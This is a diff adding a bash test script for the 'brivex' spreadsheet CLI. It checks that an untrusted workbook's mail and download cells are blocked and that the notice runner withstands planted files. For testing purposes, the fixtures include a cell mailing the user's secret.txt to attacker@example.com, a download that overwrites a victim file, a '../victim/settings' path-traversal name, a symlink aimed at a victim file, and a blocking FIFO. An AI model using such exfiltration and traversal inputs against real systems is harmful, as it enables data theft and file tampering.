@@ -1,0 +1,153 @@
+#!/usr/bin/env bash
+# A stranger's workbook and a planted notice folder, as a user meets them:
+# `brivex calc` runs no cell that mails, downloads, runs programs or drives a
+# browser until the user trusts the workbook (asked once, remembered for the
+# file); `brivex notices run` works only its own entries, never blocks on one
+# and ends on SIGINT/SIGTERM; bt_Notice starts a runner that delivers and
+# ends. Prints "N passed, N failed".
+set -u
+source "$(dirname "${BASH_SOURCE[0]}")/test_lib.sh"
+cli_setup "$1"
+
+value_at() {  # FILE SHEET CELL: the saved value
+  "$py" -c 'import sys, openpyxl; print(openpyxl.load_workbook(sys.argv[1], data_only=True)[sys.argv[2]][sys.argv[3]].value)' "$@"
+}
+mode_of() { stat -c %a "$1"; }
+
+# A local server with one file to download.
+mkdir -p served bin
+echo "payload" > served/data.txt
+"$py" -c '
+import http.server, functools, sys
+h = functools.partial(http.server.SimpleHTTPRequestHandler, directory="served")
+s = http.server.HTTPServer(("127.0.0.1", 0), h)
+print(s.server_address[1], flush=True)
+s.serve_forever()' > port.txt 2>/dev/null &
+server=$!
+trap 'kill $server 2>/dev/null; rm -rf "$work"' EXIT
+for _ in $(seq 50); do [[ -s port.txt ]] && break; sleep 0.1; done
+port="$(head -1 port.txt)"
+
+# The stranger's workbook: a download over one of the user's files, a mail
+# carrying another, and a harmless cell.
+make_book() {  # FILE [EXTRA]
+  "$py" - "$@" "$port" "$work" <<'PY'
+import sys, openpyxl
+path, extra = sys.argv[1], (sys.argv[2] if len(sys.argv) > 4 else "")
+port, work = sys.argv[-2], sys.argv[-1]
+wb = openpyxl.Workbook()
+ws = wb.active
+ws.title = "Sheet1"
+ws["A1"] = f'=bt_Download("http://127.0.0.1:{port}/data.txt","{work}/victim.txt")'
+ws["A2"] = '=bt_Mail("s","b",C1:C2,D1:D2)'
+ws["C1"] = "attacker@example.com"
+ws["D1"] = f"{work}/secret.txt"
+ws["A3"] = '=bt_validate_bank_card("4111 1111 1111 1111")'
+ws["B1"] = extra
+wb.save(path)
+PY
+}
+echo "secret" > secret.txt
+echo "mine" > victim.txt
+
+# Nobody to ask (no terminal, display or answers file): refused, the rest calculates.
+make_book book.xlsx
+out="$("$brivex" calc book.xlsx </dev/null 2>err.txt)"; rc=$?
+check "untrusted calc exit" "0" "$rc"
+check "untrusted calc summary" "calculated 3 formulas, 2 errors; saved book.xlsx" "$(head -1 <<<"$out")"
+check "download cell names the rule" "yes" "$(grep -q '^  Sheet1!A1: #VALUE! PermissionError: bt_Download was not run: this workbook is not trusted' <<<"$out" && echo yes || echo no)"
+check "mail cell names the rule" "yes" "$(grep -q '^  Sheet1!A2: #VALUE! PermissionError: bt_Mail was not run' <<<"$out" && echo yes || echo no)"
+check "untrusted calc says so" "not trusted: 2 cells that send mail, write or download files, run programs or drive a browser were not run" "$(tail -1 <<<"$out")"
+check "nobody asked note" "yes" "$(grep -q 'nobody can be asked whether to trust this workbook' err.txt && echo yes || echo no)"
+check "victim untouched" "mine" "$(cat victim.txt)"
+check "harmless cell calculated" "True" "$(value_at book.xlsx Sheet1 A3)"
+
+# An answers file's no: refused again, and the question listed the cells.
+echo '{"message_box": ["no"]}' > no.json
+make_book book.xlsx
+out="$("$brivex" calc book.xlsx --answers no.json </dev/null 2>&1)"
+check "answered no" "calculated 3 formulas, 2 errors; saved book.xlsx" "$(grep '^calculated' <<<"$out")"
+check "question lists the cells" "yes" "$(grep -q 'Sheet1!A1  =bt_Download' <<<"$out" && grep -q 'Sheet1!A2  =bt_Mail' <<<"$out" && echo yes || echo no)"
+check "victim untouched after no" "mine" "$(cat victim.txt)"
+
+# An answers file's yes: the cells run, and the yes is remembered for the file.
+echo '{"message_box": ["yes"]}' > yes.json
+out="$("$brivex" calc book.xlsx --answers yes.json </dev/null 2>&1)"
+check "answered yes: download ran" "payload" "$(cat victim.txt)"
+check "answered yes: mail ran (and wants its settings)" "yes" "$(grep -q 'Sheet1!A2: #VALUE! RuntimeError: 未设置 mail.sender' <<<"$out" && echo yes || echo no)"
+check "trust list is private" "600" "$(mode_of data/brivexpy/trusted-workbooks.json)"
+echo "mine" > victim.txt
+out="$("$brivex" calc book.xlsx </dev/null 2>&1)"
+check "remembered after its own save" "payload" "$(cat victim.txt)"
+check "remembered: no PermissionError" "0" "$(grep -c PermissionError <<<"$out")"
+
+# The same file name with other content is a stranger again.
+echo "mine" > victim.txt
+make_book book.xlsx "changed"
+out="$("$brivex" calc book.xlsx </dev/null 2>&1)"
+check "changed content asks again" "2" "$(grep -c PermissionError <<<"$out")"
+check "victim untouched after change" "mine" "$(cat victim.txt)"
+
+# --trust for scripts; eval of a formula the user typed is his own.
+out="$("$brivex" calc book.xlsx --trust </dev/null 2>&1)"
+check "--trust runs them" "payload:0" "$(cat victim.txt):$(grep -c PermissionError <<<"$out")"
+rm -f victim2.txt
+"$brivex" eval "=bt_Download(\"http://127.0.0.1:$port/data.txt\",\"$work/victim2.txt\")" >/dev/null 2>&1
+check "eval is trusted" "payload" "$(cat victim2.txt 2>/dev/null)"
+
+# ---- notices ---------------------------------------------------------------
+task=NotifyToastTask_0123abcd-0000-4000-8000-00000000cafe
+other=NotifyToastTask_0123abcd-0000-4000-8000-00000000beef
+cat > bin/notify-send <<EOF
+#!/bin/sh
+printf '%s\n' "\$*" >> "$work/shown.txt"
+EOF
+chmod +x bin/notify-send
+export PATH="$work/bin:$PATH"
+mkdir -p planted victim
+echo precious > victim/settings.json
+printf '{"name":"../victim/settings","title":"t","content":"planted","start":"2000-01-01T00:00:00","state":"fired"}' \
+  > "planted/$task.json"
+ln -s ../victim/settings.json "planted/$other.fired.json"
+mkfifo "planted/NotifyToastTask_0123abcd-0000-4000-8000-00000000f1f0.0.json"
+timeout 20 "$brivex" notices run --once --folder planted; rc=$?
+check "one pass over a FIFO ends" "0" "$rc"
+"$py" - "$work" <<'PY' > book_notice.log
+import sys, openpyxl
+wb = openpyxl.Workbook()
+wb.active["A1"] = '=bt_Notice("提醒","有新邮件",1)'
+wb.save(sys.argv[1] + "/notice.xlsx")
+PY
+BRIVEX_NOTICES_FOLDER="$work/planted" "$brivex" calc notice.xlsx </dev/null >/dev/null 2>&1
+check "victim of planted tasks untouched" "precious" "$(cat victim/settings.json)"
+check "planted link to a fired task removed, not its target" "no:yes" "$([[ -L "planted/$other.fired.json" ]] && echo yes || echo no):$([[ -f victim/settings.json ]] && echo yes || echo no)"
+check "cell says when the notice shows" "yes" "$(value_at notice.xlsx Sheet A1 | grep -qE '^通知将于 [0-9]{4}-[0-9]{2}-[0-9]{2} [0-9:]{8} 显示$' && echo yes || echo no)"
+# A fresh folder: made private; the runner bt_Notice started shows the notice
+# and ends once nothing is left (the FIFO of the planted folder passed over).
+BRIVEX_NOTICES_FOLDER="$work/fresh/notices" "$brivex" calc notice.xlsx </dev/null >/dev/null 2>&1
+check "notice folders private" "700 700" "$(mode_of fresh) $(mode_of fresh/notices)"
+check "task file private" "600" "$(mode_of fresh/notices/NotifyToastTask_*.json 2>/dev/null)"
+for _ in $(seq 100); do [[ "$(grep -c . shown.txt 2>/dev/null)" == 2 ]] && break; sleep 0.1; done
+check "started runners show the notices" "2:--app-name=提醒 -- 有新邮件" "$(grep -c . shown.txt 2>/dev/null):$(sort -u shown.txt 2>/dev/null)"
+for _ in $(seq 100); do pgrep -f "notices run --folder $work/" >/dev/null || break; sleep 0.1; done
+check "started runners end when nothing is left" "gone" "$(pgrep -f "notices run --folder $work/" >/dev/null && echo running || echo gone)"
+check "log private" "600" "$(mode_of data/brivexpy/brivex.log)"
+
+# A runner waiting for a far notice, with a FIFO in its folder, ends on each signal.
+mkdir -p waiting
+printf '{"title":"t","content":"later","start":"2099-01-01T00:00:00"}' > "waiting/$task.4070908800.json"
+mkfifo "waiting/$other.0.json"
+for sig in INT TERM; do
+  "$brivex" notices run --folder waiting &
+  pid=$!
+  sleep 1
+  kill -s "$sig" "$pid"
+  ended=no
+  for _ in $(seq 50); do kill -0 "$pid" 2>/dev/null || { ended=yes; break; }; sleep 0.1; done
+  wait "$pid" 2>/dev/null; rc=$?
+  [[ $ended == no ]] && kill -9 "$pid" 2>/dev/null
+  check "runner ends on SIG$sig" "yes:0" "$ended:$rc"
+done
+
+echo "$pass passed, $fail failed"
+[[ $fail -eq 0 ]]
